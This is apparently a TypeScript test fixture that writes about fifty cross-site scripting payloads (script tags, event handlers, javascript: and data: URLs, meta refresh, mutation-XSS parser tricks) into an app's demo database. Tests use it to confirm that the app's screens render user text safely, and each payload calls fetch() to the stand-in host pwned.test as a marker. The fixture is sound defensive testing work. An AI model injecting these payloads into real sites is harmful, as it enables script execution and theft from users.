import { sql } from 'kysely'
import type { Db } from '../db/open'
import { DEMO_USER_PHONE } from './messages'

// Hostile demo data, for the tests that prove the screens and the conversation page show
// formatted and plain text safely. Never part of the demo seed a person sees: a test applies
// it to a freshly seeded data folder before it starts the service on it.

/** Where a payload that runs reports it: a request to `${HOSTILE_MARK_BASE}/<id>`. */
export const HOSTILE_MARK_BASE = 'http://pwned.test'

/**
 * Script that reports payload `id` as run: the request, then `__pwned` on the top window
 * (which a cross-origin frame cannot reach, so the request goes first). No quotes, so it
 * fits inside any attribute, URL or script element.
 */
function mark(id: string): string {
  return `fetch(\`${HOSTILE_MARK_BASE}/${id}\`);top.__pwned=\`${id}\``
}

/** A harmless link to another site among the payloads: it must open beside the app, never in its place. */
export const OUTSIDE_LINK = 'https://outside.test/'

/** The harmless text before and after the payloads of a field, which must still show. */
export function hostileLead(tag: string): string {
  return `安全文字·${tag}·开头`
}
export function hostileTail(tag: string): string {
  return `安全文字·${tag}·结尾`
}

/** One payload each: scripts, handlers, hostile addresses, page-level elements, then markup that mutates on parsing. */
function payloads(tag: string): string[] {
  let n = 0
  const m = () => mark(`${tag}.${++n}`)
  const url = () => `${HOSTILE_MARK_BASE}/${tag}.${++n}`
  return [
    `<script>${m()}</script>`,
    `<img src=x onerror="${m()}">`,
    `<svg onload="${m()}"><circle r="1"></circle></svg>`,
    `<a onclick="${m()}">点这里</a>`,
    `<div onmouseover="${m()}">移到这里</div>`,
    `<a href="javascript:${m()}">链接一</a>`,
    `<a href="JaVaScRiPt&colon;${m()}">链接二</a>`,
    `<a href=" &#106;avascript:${m()}">链接三</a>`,
    `<a href="data:text/html,<script>${m()}</script>">链接四</a>`,
    `<img src="javascript:${m()}">`,
    `<iframe src="javascript:${m()}"></iframe>`,
    `<iframe srcdoc="<script>${m()}</script>"></iframe>`,
    `<iframe src="data:text/html,<script>${m()}</script>"></iframe>`,
    `<object data="javascript:${m()}"></object>`,
    `<embed src="data:text/html,<script>${m()}</script>">`,
    `<style>@import url(${url()});</style>`,
    `<div style="background-image:url(${url()})">有背景</div>`,
    `<link rel="stylesheet" href="${url()}">`,
    `<form action="javascript:${m()}"><button>提交</button></form>`,
    `<button formaction="javascript:${m()}">再提交</button>`,
    `<meta http-equiv="refresh" content="0;url=javascript:${m()}">`,
    `<meta http-equiv="refresh" content="0;url=${url()}">`,
    `<base href="${url()}/">`,
    `<details open ontoggle="${m()}"><summary>详情</summary></details>`,
    `<input autofocus onfocus="${m()}">`,
    `<video><source onerror="${m()}"></video>`,
    `<audio src=x onerror="${m()}"></audio>`,
    `<body onload="${m()}">`,
    `<svg><animate onbegin="${m()}" attributeName="x" dur="1s"></animate></svg>`,
    `<svg><a xlink:href="javascript:${m()}"><text x="10" y="20">图形链接</text></a></svg>`,
    `<svg><a><set attributeName="href" to="javascript:${m()}"></set><text x="10" y="20">变形链接</text></a></svg>`,
    `<svg><a><animate attributeName="href" values="javascript:${m()}"></animate><text x="10" y="20">动画链接</text></a></svg>`,
    `<svg><use href="data:image/svg+xml,<svg id='x' xmlns='http://www.w3.org/2000/svg'><image href='1' onerror='${m()}'/></svg>#x"></use></svg>`,
    `<svg><script>${m()}</script></svg>`,
    `<svg><script href="data:,${m()}"></script></svg>`,
    `<math><a href="javascript:${m()}">公式链接</a></math>`,
    `<div><noscript><p title="</noscript><img src=x onerror='${m()}'>"></p></noscript></div>`,
    `<div><svg><style><img src=x onerror='${m()}'></style></svg></div>`,
    `<div><math><mtext><table><mglyph><style><img src=x onerror='${m()}'></style></mglyph></table></mtext></math></div>`,
    `<div><form><math><mtext></form><form><mglyph><style></math><img src onerror='${m()}'></div>`,
    `<div><form><math><mtext></form><form><mglyph><svg><mtext><style><path id="</style><img onerror='${m()}' src>"></path></style></mtext></svg></mglyph></form></mtext></math></div>`,
    `<div><svg></p><style><a id="</style><img src=1 onerror='${m()}'>"></a></style></svg></div>`,
    `<div><math><mi><mglyph><svg><mtext><textarea><path id="</textarea><img onerror='${m()}' src=1>"></path></textarea></mtext></svg></mglyph></mi></math></div>`,
    `<div><math><annotation-xml encoding="text/html"><style><img src=x onerror='${m()}'></style></annotation-xml></math></div>`,
    `<div><svg><foreignObject><iframe srcdoc="<script>${m()}</script>"></iframe></foreignObject></svg></div>`,
    `<div><svg><desc><template><img src=x onerror='${m()}'></template></desc></svg></div>`,
    `<div><template><img src=x onerror='${m()}'></template></div>`,
    `<div><select><template><style><!--</style><a rel="--></style></template></select><img src=x onerror='${m()}'>"></a></template></select></div>`,
    `<div><xmp><p title="</xmp><img src=x onerror='${m()}'>"></p></xmp></div>`,
    `<div><noembed><img title="</noembed><img src=x onerror='${m()}'>"></noembed></div>`,
    `<div><noframes><img title="</noframes><img src=x onerror='${m()}'>"></noframes></div>`,
    `<div><iframe><img title="</iframe><img src=x onerror='${m()}'>"></iframe></div>`,
    `<div><textarea><img title="</textarea><img src=x onerror='${m()}'>"></textarea></div>`,
    `<div><title><img title="</title><img src=x onerror='${m()}'>"></title></div>`,
    `<div><!--><img src=x onerror='${m()}'>--></div>`,
    `<div><!-- --!><img src=x onerror='${m()}'> --></div>`,
  ]
}

/** Formatted text for field `tag`: harmless text, every payload, harmless text. */
export function hostileMarkup(tag: string): string {
  return `<p>${hostileLead(tag)}</p>\n${payloads(tag).join('\n')}\n<p><a href="${OUTSIDE_LINK}" target="_top">外链</a></p>\n<p>${hostileTail(tag)}</p>`
}

/** What a plain-text field (a name, a review, a title) gets after its own text: markup that must show as text. */
export function hostileSuffix(tag: string): string {
  return `<img src=x onerror="${mark(`${tag}.1`)}"><script>${mark(`${tag}.2`)}</script>`
}

const append = (column: string, tag: string) => sql<string>`${sql.ref(column)} || ${hostileSuffix(tag)}`

/** Puts the payloads into every formatted field the screens show, and after the plain texts around them. */
export async function applyHostileTexts(db: Db): Promise<void> {
  for (const key of ['user_agreement', 'privacy_agreement', 'about_us', 'promotion_rules'] as const) {
    await db.updateTable('texts').set({ content: hostileMarkup(key) }).where('key', '=', key).execute()
  }
  await db.updateTable('announcements').set({ content: hostileMarkup('announcement'), title: append('title', 'announcement_title') }).execute()
  await db.updateTable('vip_levels').set({ content: hostileMarkup('vip') }).execute()
  await db.updateTable('shops').set({ description: hostileMarkup('shop'), name: append('name', 'shop_name') }).execute()
  await db.updateTable('shops').set({ intro: append('intro', 'shop_intro') }).where('intro', '!=', '').execute()
  await db.updateTable('goods').set({ description: hostileMarkup('goods'), name: append('name', 'goods_name') }).execute()
  await db.updateTable('reviews').set({ content: append('content', 'review'), nickname: append('nickname', 'review_name') }).execute()
  await db.updateTable('chat_messages').set({ content: hostileMarkup('chat') }).execute()
  await db.updateTable('conversations').set({ last_content: hostileMarkup('preview'), name: append('name', 'conversation') }).execute()
  await db.updateTable('system_messages').set({ title: append('title', 'system_title'), msg: append('msg', 'system_msg') }).execute()
  await db.updateTable('users').set({ nickname: append('nickname', 'nickname') }).where('phone', '=', DEMO_USER_PHONE).execute()
}
